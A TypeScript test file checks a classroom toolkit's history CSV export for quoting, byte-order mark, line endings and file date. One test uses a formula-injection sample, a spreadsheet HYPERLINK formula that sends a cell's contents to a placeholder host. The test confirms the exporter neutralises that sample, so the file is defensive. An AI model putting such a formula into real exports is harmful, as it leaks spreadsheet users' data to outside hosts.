/*
 * Checks the CSV builder and the file date as plain functions of their arguments, with no
 * workspace, storage or delivery. Each test overrides a few fields of one base entry and compares
 * the exact text, so a change in quoting, column order or line endings shows up here.
 */
import { describe, expect, it } from 'vitest';
import type { ToolkitHistoryEntry } from '../toolkit-data';
import { toolkitExportDate, toolkitHistoryCsv } from './toolkit-exports';

const entry = (fields: Partial<ToolkitHistoryEntry>): ToolkitHistoryEntry => ({
  id: 'h1',
  rosterId: 'r1',
  kind: 'export-created',
  title: 'Activity history CSV',
  detail: '',
  sourceId: 'r1',
  createdAt: '2026-12-26T23:30:00.000Z',
  ...fields,
});

describe('history CSV', () => {
  it('begins with the byte-order mark, quotes every field and ends with no line break', () => {
    const csv = toolkitHistoryCsv([entry({ title: 'Say "hi", then go' })], 'Grade 3 – A');
    expect(
      csv.startsWith('\uFEFF"Timestamp","Activity Type","Title","Detail","Source ID","Toolkit Class"\r\n'),
    ).toBe(true);
    expect(csv.split('\r\n')[1]).toBe(
      '"2026-12-26T23:30:00.000Z","Export created","Say ""hi"", then go","","r1","Grade 3 – A"',
    );
    expect(csv.endsWith('\r\n')).toBe(false);
  });

  // A leading = or @ gets an apostrophe inside the quotes, in the title, the detail and the class
  // name alike, while inner quotes are still doubled.
  it('writes a title or class name that a spreadsheet would run as a formula as plain text', () => {
    const csv = toolkitHistoryCsv(
      [
        entry({
          kind: 'activity-started',
          title: '=HYPERLINK("http://x.example/?d="&B2,"Open")',
          detail: '@x',
        }),
      ],
      '=2*21',
    );
    expect(csv.split('\r\n')[1]).toBe(
      `"2026-12-26T23:30:00.000Z","Activity started","'=HYPERLINK(""http://x.example/?d=""&B2,""Open"")","'@x","r1","'=2*21"`,
    );
  });

  it('a line break inside a field stays inside its quotes', () => {
    const csv = toolkitHistoryCsv([entry({ detail: 'one\ntwo' })], 'A');
    // Rows are split on CR LF, so the bare LF inside the detail adds no third row.
    expect(csv.split('\r\n')).toHaveLength(2);
    expect(csv).toContain('"one\ntwo"');
  });

  it('with no entry holds only the header row', () => {
    expect(toolkitHistoryCsv([], 'A').split('\r\n')).toHaveLength(1);
  });

  it('the file date is the UTC date of the time', () => {
    expect(toolkitExportDate('2026-12-26T23:30:00.000Z')).toBe('2026-12-26');
  });
});
